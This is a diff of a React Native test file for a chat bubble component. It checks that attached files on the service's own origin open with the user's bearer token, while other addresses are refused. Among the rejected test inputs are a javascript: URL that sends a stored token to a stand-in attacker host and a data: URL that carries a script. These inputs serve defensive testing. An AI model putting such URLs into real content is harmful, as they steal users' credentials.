@@ -1,22 +1,31 @@
 import { act, fireEvent, render, screen } from '@testing-library/react-native';
 import React from 'react';
 
+import { getToken } from '@/core/authStorage';
 import { alertDouble } from '@/core/platform/__doubles__/alert';
-import { openInExternalBrowser } from '@/core/platform/externalBrowser';
+import { externalBrowserDouble } from '@/core/platform/__doubles__/externalBrowser';
+import { openProtectedFile } from '@/core/platform/protectedFile';
 import i18n from '@/locales/i18n';
 
 import type { ChatUiMessage } from '../chatMessages';
 import { ChatBubble } from './ChatBubble';
 
 jest.mock('@/core/platform/alert', () => require('@/core/platform/__doubles__/alert'));
-jest.mock('@/core/platform/externalBrowser', () => ({ openInExternalBrowser: jest.fn() }));
+jest.mock('@/core/platform/externalBrowser', () =>
+  require('@/core/platform/__doubles__/externalBrowser'),
+);
+jest.mock('@/core/platform/protectedFile', () => ({ openProtectedFile: jest.fn(async () => {}) }));
+jest.mock('@/core/authStorage', () => ({ getToken: jest.fn() }));
 jest.mock('expo-font', () => ({
   ...jest.requireActual('expo-font'),
   isLoaded: () => true,
   loadAsync: async () => {},
 }));
 
-const mockedOpen = openInExternalBrowser as jest.MockedFunction<typeof openInExternalBrowser>;
+const openProtected = openProtectedFile as jest.Mock;
+const token = getToken as jest.Mock;
+/** A file address on the service's own origin (the settings' default). */
+const SERVICE_FILE = 'http://127.0.0.1:8787/media/chat/3f9c2a/a.pdf';
 
 const message = (fields: Partial<ChatUiMessage>): ChatUiMessage => ({
   id: 1,
@@ -37,7 +46,10 @@ beforeAll(async () => {
 
 beforeEach(() => {
   alertDouble.reset();
-  mockedOpen.mockReset();
+  externalBrowserDouble.reset();
+  openProtected.mockClear();
+  token.mockReset().mockResolvedValue('header.payload.signature');
+  jest.spyOn(console, 'log').mockImplementation(() => {});
 });
 
 describe('ChatBubble', () => {
@@ -55,11 +67,48 @@ describe('ChatBubble', () => {
     );
     expect(screen.queryByText('Texto del servidor')).toBeNull();
     await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
-    expect(mockedOpen).toHaveBeenCalledWith('https://x.test/a.pdf');
+    expect(externalBrowserDouble.opened).toEqual(['https://x.test/a.pdf']);
+    expect(openProtected).not.toHaveBeenCalled();
+  });
+
+  it("fetches a file on the service's origin with the user's token", async () => {
+    render(<ChatBubble message={message({ file: { url: SERVICE_FILE, name: 'a.pdf' } })} />);
+    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
+    expect(openProtected).toHaveBeenCalledWith(SERVICE_FILE, 'a.pdf', {
+      Authorization: 'Bearer header.payload.signature',
+    });
+    expect(externalBrowserDouble.opened).toEqual([]);
+    expect(alertDouble.shown).toEqual([]);
+  });
+
+  it.each<[string, () => void]>([
+    ['no token is stored', () => token.mockResolvedValue(null)],
+    ['the service refuses the file', () => openProtected.mockRejectedValueOnce(new Error('401'))],
+  ])("says the service's file cannot be opened when %s", async (_case, arrange) => {
+    arrange();
+    render(<ChatBubble message={message({ file: { url: SERVICE_FILE, name: 'a.pdf' } })} />);
+    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
+    expect(alertDouble.last()).toMatchObject({ message: 'No se puede abrir el archivo' });
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.example/?"+localStorage.token)',
+    'data:text/html,<script>alert(1)</script>',
+    'http://files.example/a.pdf',
+    'http://127.0.0.1:9999/media/chat/1/a.pdf',
+  ])('opens nothing for the file address %p and says it cannot be opened', async (url) => {
+    render(<ChatBubble message={message({ file: { url, name: 'a.pdf' } })} />);
+    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
+    expect(externalBrowserDouble.opened).toEqual([]);
+    expect(openProtected).not.toHaveBeenCalled();
+    expect(alertDouble.last()).toMatchObject({
+      title: 'Error',
+      message: 'No se puede abrir el archivo',
+    });
   });
 
   it('says the file cannot be opened when no handler takes the address', async () => {
-    mockedOpen.mockRejectedValue(new Error('no handler'));
+    externalBrowserDouble.failNext(new Error('no handler'));
     render(<ChatBubble message={message({ file: { url: 'https://x.test/a.pdf', name: '' } })} />);
     expect(screen.getByText('Archivo adjunto')).toBeTruthy();
     await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
@@ -74,6 +123,6 @@ describe('ChatBubble', () => {
     await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
     expect(screen.getByTestId('chat-file-viewer')).toBeTruthy();
     expect(screen.getByText('File not available for download')).toBeTruthy();
-    expect(mockedOpen).not.toHaveBeenCalled();
+    expect(externalBrowserDouble.opened).toEqual([]);
   });
 });
